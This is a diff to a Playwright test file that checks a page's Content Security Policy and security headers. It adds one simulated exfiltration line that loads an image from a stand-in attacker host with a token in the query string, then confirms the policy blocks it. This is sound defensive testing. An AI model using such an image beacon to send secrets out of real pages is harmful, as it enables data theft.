@@ -179,6 +179,31 @@ test('the built page carries the policy, and no screen of a whole walk breaks it
     .poll(() => csp.violations())
     .toEqual([expect.objectContaining({ directive: 'script-src-elem' })]);
   expect(await page.evaluate(() => 'injected' in window || '__injected' in window)).toBe(false);
+
+  // Nor can a script send data out through a picture on a foreign host.
+  let leaked = false;
+  await page.route('https://jahat.example/**', (route) => {
+    leaked = true;
+    return route.fulfill({ status: 204 });
+  });
+  await page.evaluate(() => {
+    new Image().src = 'https://jahat.example/p.gif?token=rahasia';
+  });
+  await expect
+    .poll(() => csp.violations())
+    .toEqual([
+      expect.objectContaining({ directive: 'script-src-elem' }),
+      expect.objectContaining({ directive: 'img-src', blocked: expect.stringContaining('jahat.example') }),
+    ]);
+  expect(leaked).toBe(false);
+
+  // The page itself may not be framed or sniffed, and sends only its origin on.
+  const headers = (await page.request.get(stand.url)).headers();
+  expect(headers).toMatchObject({
+    'x-content-type-options': 'nosniff',
+    'referrer-policy': 'strict-origin-when-cross-origin',
+    'content-security-policy': "frame-ancestors 'none'",
+  });
 });
 
 test('a YouTube player error replaces the picture with "Video tidak dapat diputar"', async ({
